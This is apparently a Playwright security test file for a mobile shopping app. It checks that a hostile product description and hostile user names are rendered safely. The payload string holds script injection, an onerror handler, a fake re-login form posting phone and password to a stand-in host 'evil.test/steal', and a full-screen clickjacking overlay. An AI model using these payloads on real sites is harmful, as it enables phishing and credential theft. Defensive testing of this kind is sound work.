// A goods description written to attack the app: it must run no script, post no form, move the app's
// window nowhere, and draw nothing outside its own box.
import { expect, test, type Locator, type Page } from '@playwright/test';
import { RoutPath } from '../../src/config/route_path';
import { demoApiReady } from './demo_api';
import { atRest, demoUser, navigateInApp, openApp, pageTitled, signIn, watchErrors } from './support';

const EVIL = 'https://evil.test';

const HOSTILE = `
<p style="color: #c00">新鲜直达<b>当天发货</b></p>
<script>window.__hit = 'script'</script>
<img src="x.png" onerror="window.__hit = 'handler'">
<form action="${EVIL}/steal" method="post"><p>登录已过期，请重新登录</p>
  <input name="mobile" placeholder="手机号"><input type="password" name="password"><button>重新登录</button></form>
<form><input type="submit" value="领取优惠券"></form>
<a id="cover" href="${EVIL}/cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.2)">x</a>
<div id="escaped" style="position: f\\69xed; top: 0; left: 0; width: 100vw; height: 100vh; background: rgba(0, 0, 255, 0.2)"></div>
<img src="/images/home_recommend_bg.png" usemap="#m" width="300" height="40" alt="活动">
<map name="m"><area id="area" shape="rect" coords="0,0,300,40" href="${EVIL}/area" alt="活动区"></map>
<svg width="300" height="40"><a id="svg-link" href="${EVIL}/svg"><rect width="300" height="40" fill="#0a0"></rect></a></svg>
<a id="plain" href="${EVIL}/plain" target="_top">更多</a>
<div id="shifted" style="transform: translateY(-3000px) scale(40); height: 10px">上移</div>`;

async function openHostileGoods(page: Page) {
  await openApp(page);
  await demoApiReady(page);
  await page.evaluate((html) => {
    window.__demoApi!.state.goods.find((goods) => goods.id === '101')!.contentHtml = html;
  }, HOSTILE);
  await navigateInApp(page, RoutPath.detail_good, { goodsId: '101' });
  const detail = page.locator('div.ion-page', { has: page.locator('ion-title', { hasText: '商品详情' }) });
  await expect(page.getByRole('tab', { name: '首页' })).toBeHidden();
  await detail.getByRole('tab', { name: '商品展示' }).click();
  await expect(detail.locator('.detail-show')).toContainText('新鲜直达');
  return detail;
}

test('a hostile description runs nothing, covers nothing and moves the app window nowhere', async ({
  page,
  context,
}) => {
  const errors = watchErrors(page);
  const outside: string[] = [];
  await context.route(`${EVIL}/**`, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' });
  });
  const detail = await openHostileGoods(page);
  const appUrl = page.url();
  const show = detail.locator('.detail-show');

  expect(await page.evaluate(() => (window as { __hit?: string }).__hit ?? null)).toBeNull();
  await expect(show.locator('form, input, button')).toHaveCount(0);
  await expect(show).toContainText('登录已过期');

  // Nothing of the description is drawn outside its own box, whatever its style says: at every point
  // of the window outside the box, what is hit belongs to the page; the title bar and tabs take taps.
  const strays = await page.evaluate(() => {
    const show = document.querySelector('.detail-page .detail-show, .detail-show')!;
    const box = show.getBoundingClientRect();
    const found: string[] = [];
    for (let y = 1; y < innerHeight; y += 16) {
      for (let x = 1; x < innerWidth; x += 16) {
        const inside = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom;
        const hit = document.elementFromPoint(x, y);
        if (!inside && hit?.closest('.detail-show')) found.push(`${x},${y}:${hit.id || hit.tagName}`);
      }
    }
    const tab = [...document.querySelectorAll('[role="tab"]')].find((t) => t.textContent === '商家信息')!;
    const { x, y, width, height } = tab.getBoundingClientRect();
    if (!tab.contains(document.elementFromPoint(x + width / 2, y + height / 2))) found.push('tab covered');
    return found;
  });
  expect(strays).toEqual([]);
  await page.screenshot({ path: 'test-results/hostile-description.png' });

  // Each kind of link opens beside the app and the app's own window stays where it was: first the
  // cover, which lies over the rest of the description, then (cover and tint taken away) an image-map
  // area tapped through its picture, an SVG link and a link that asks for the top window.
  const targets = ['#cover', 'img[usemap]', '#svg-link rect', '#plain'];
  for (const target of targets) {
    const opened = context.waitForEvent('page');
    await show.locator(target).click({ position: { x: 5, y: 5 } });
    await (await opened).close();
    expect(page.url()).toBe(appUrl);
    if (target === '#cover')
      await show.evaluate((el) => el.querySelectorAll('#cover, #escaped').forEach((n) => n.remove()));
  }
  expect(outside.map((url) => new URL(url).pathname)).toEqual(['/cover', '/area', '/svg', '/plain']);
  await expect(detail.getByRole('heading', { name: '烟台栖霞红富士苹果 脆甜多汁' })).toBeVisible();
  expect(errors).toEqual([]);
});

// Names and texts from the server or other users, written to break the layout: a right-to-left
// override, a word of thousands of letters, a dialog text longer than the screen.
test.describe('hostile names and texts', () => {
  test.use({ hasTouch: true });

  const RLO = '\u202E';
  const LONG_WORD = 'W'.repeat(3_000);

  /** Texts holding an override that share their line of text with others, unisolated, in `root`. */
  const leakingOverrides = (root: Locator) =>
    root.evaluate((el, override) => {
      const leaks: string[] = [];
      const walker = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
      for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        const text = node.textContent ?? '';
        if (!text.includes(override)) continue;
        let holder = node.parentElement!;
        let isolated = false;
        while (getComputedStyle(holder).display.startsWith('inline')) {
          if (getComputedStyle(holder).unicodeBidi.startsWith('isolate')) isolated = true;
          holder = holder.parentElement!;
        }
        if (!isolated && (holder.textContent ?? '').replace(text, '').trim()) leaks.push(holder.textContent!);
      }
      return leaks;
    }, RLO);

  /** Waits until `shown` has slid in, so what is checked and photographed is the page at rest. */
  const slidIn = (shown: Locator) =>
    expect.poll(() => shown.evaluate((el) => Math.round(el.getBoundingClientRect().left))).toBe(0);

  /**
   * Opens each page that shows the changed names (the addresses, order confirmation, the goods page)
   * over the tab shell, runs `check` on it at rest with the text it must show (`texts`, by title),
   * photographs it as `test-results/<shot>-<route>.png` and closes it again.
   */
  const onEachNamePage = async (
    page: Page,
    shot: string,
    texts: Record<'地址管理' | '确认订单' | '商品详情', string>,
    check: (shown: Locator, text: string) => Promise<void>,
  ) => {
    for (const [route, query, title] of [
      [RoutPath.address_manage_page, { action: '0' }, '地址管理'],
      [RoutPath.confirm_order_page, { goodId: '101', goodNumber: '1', specId: '5001' }, '确认订单'],
      [RoutPath.detail_good, { goodsId: '101' }, '商品详情'],
    ] as const) {
      await navigateInApp(page, route, query);
      const shownPage = pageTitled(page, title);
      await slidIn(shownPage);
      await check(shownPage, texts[title]);
      await page.screenshot({ path: `test-results/${shot}-${route}.png` });
      await page.evaluate(() => window.__qel!.QELApp.router.pop());
      await expect(shownPage).toHaveCount(0);
    }
  };

  /** The elements of `root` that reach past the screen's right edge. */
  const pastTheEdge = (root: Locator) =>
    root.evaluate((el) =>
      [...el.querySelectorAll('*')]
        .filter((child) => {
          const box = child.getBoundingClientRect();
          return box.width > 0 && box.right > innerWidth + 1;
        })
        .map((child) => child.className || child.tagName),
    );

  test('a name with a right-to-left override turns no text after it around', async ({ page }) => {
    await signIn(page, { ...demoUser, username: `小集${RLO}abc` });
    await demoApiReady(page);
    await page.evaluate((override) => {
      const state = window.__demoApi!.state;
      for (const address of state.addresses) address.consignee = `李${override}小集`;
      state.stores[0].name = `鲜果${override}铺`;
      state.goods.find((goods) => goods.id === '101')!.name = `苹果${override}ABC`;
    }, RLO);

    await page.getByRole('tab', { name: '我的' }).tap();
    const mine = page.locator('.index-tab-pane').nth(3);
    await expect(mine.getByText(`小集${RLO}abc`)).toBeVisible();
    expect(await leakingOverrides(mine)).toEqual([]);

    await onEachNamePage(
      page,
      'hostile-override',
      { 地址管理: '13800138000', 确认订单: 'X1', 商品详情: '供货商家' },
      async (shownPage, shown) => {
        await expect(shownPage.getByText(shown).first()).toBeVisible();
        await expect(shownPage.getByText(RLO).first()).toBeVisible();
        expect(await leakingOverrides(shownPage)).toEqual([]);
      },
    );
  });

  test('words of 3 000 letters wrap: the page stays on the screen', async ({ page }) => {
    await signIn(page);
    await demoApiReady(page);
    await page.evaluate((word) => {
      const state = window.__demoApi!.state;
      for (const address of state.addresses) address.consignee = word;
      state.goods.find((goods) => goods.id === '101')!.name = word;
      state.stores[0].name = word;
      for (const user of state.users) if (user.id !== '1001') user.username = word;
    }, LONG_WORD);

    await onEachNamePage(
      page,
      'hostile-long-word',
      { 地址管理: '13800138000', 确认订单: '13800138000', 商品详情: '立即购买' },
      async (shownPage, kept) => {
        await expect(shownPage.getByText(kept).first()).toBeInViewport();
        await expect.poll(() => pastTheEdge(shownPage)).toEqual([]);
      },
    );

    // The names of the moments feed.
    await page.getByRole('tab', { name: '发现' }).tap();
    const feed = page.locator('.index-tab-pane').nth(1);
    await expect(feed.getByText(LONG_WORD).first()).toBeVisible();
    await expect.poll(() => pastTheEdge(feed)).toEqual([]);
    await page.screenshot({ path: 'test-results/hostile-long-word-feed.png' });

    // A server's refusal is shown by the app's one toast, which wraps it inside the screen as well.
    await page.evaluate((word) => window.__qelToast!(word), LONG_WORD);
    const toast = page.locator('.gk-toast');
    await expect(toast).toBeVisible();
    const box = (await toast.boundingBox())!;
    expect(box.x).toBeGreaterThanOrEqual(0);
    expect(box.x + box.width).toBeLessThanOrEqual(390);
  });

  test('a dialog text of 2 000 characters scrolls inside the dialog; its buttons stay on the screen', async ({
    page,
  }) => {
    await signIn(page);
    await demoApiReady(page);
    await page.evaluate((text) => {
      for (const order of window.__demoApi!.state.orders.filter((o) => o.logisticsNumber)) {
        order.logisticsName = text;
        order.logisticsNumber = text;
      }
    }, '顺丰'.repeat(1_000));
    await page.getByRole('tab', { name: '我的' }).tap();
    await page.getByRole('button', { name: '订单管理' }).tap();
    const orders = pageTitled(page, '我的订单');
    await orders.getByRole('tab', { name: '待收货' }).tap();
    await orders
      .locator('.order-card', { hasText: '每日坚果' })
      .getByRole('button', { name: '查看物流' })
      .tap();
    const alert = page.locator('ion-alert');
    await atRest(alert.locator('.alert-wrapper'));
    for (const name of ['取消', '复制单号'])
      await expect(alert.getByRole('button', { name })).toBeInViewport({ ratio: 1 });
    const message = alert.locator('.alert-message');
    expect(await message.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true);
    await page.screenshot({ path: 'test-results/hostile-long-dialog.png' });
    await alert.getByRole('button', { name: '取消' }).tap();
    await expect(alert).toHaveCount(0);
  });
});
